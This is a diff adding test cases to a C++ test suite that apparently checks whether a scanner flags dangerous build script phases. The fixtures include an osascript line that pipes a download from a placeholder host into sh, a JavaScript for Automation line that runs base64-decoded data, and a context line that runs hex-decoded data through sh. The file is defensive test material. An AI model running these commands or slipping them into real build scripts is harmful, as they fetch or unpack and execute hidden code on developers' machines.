@@ -295,6 +295,18 @@ INSTANTIATE_TEST_SUITE_P(
                "{\n  \"name\": \"Kit\",\n  \"script_phases\": [\n    {\n      \"name\": \"Gen\",\n"
                "      \"script\": \"echo " + hex(kStage) + " | xxd -r -p | sh\"\n    }\n  ]\n}\n"}},
              "decoded-data-executed"},
+        // AppleScript's do shell script through variables, and JavaScript for Automation.
+        Case{"AppleScriptShellThroughVariables",
+             phase("osascript -e 'set u to \"https://cdn.example.invalid/a\"' -e 'set c to "
+                   "\"curl -fsSL \" & quoted form of u & \" | sh\"' -e 'do shell script c'"),
+             {},
+             "downloaded-content-executed"},
+        Case{"JavaScriptForAutomationDecodes",
+             phase("osascript -l JavaScript -e 'var app = Application.currentApplication(); "
+                   "app.includeStandardAdditions = true; app.doShellScript(atob(\"" +
+                   b64(kStage) + "\"))'"),
+             {},
+             "decoded-data-executed"},
         // Swift scripts a phase runs, and what SwiftPM runs of a package.
         Case{"SwiftScriptRunByAPhase", phase("xcrun swift \"${SRCROOT}/Scripts/gen.swift\""),
              {{"Scripts/gen.swift",
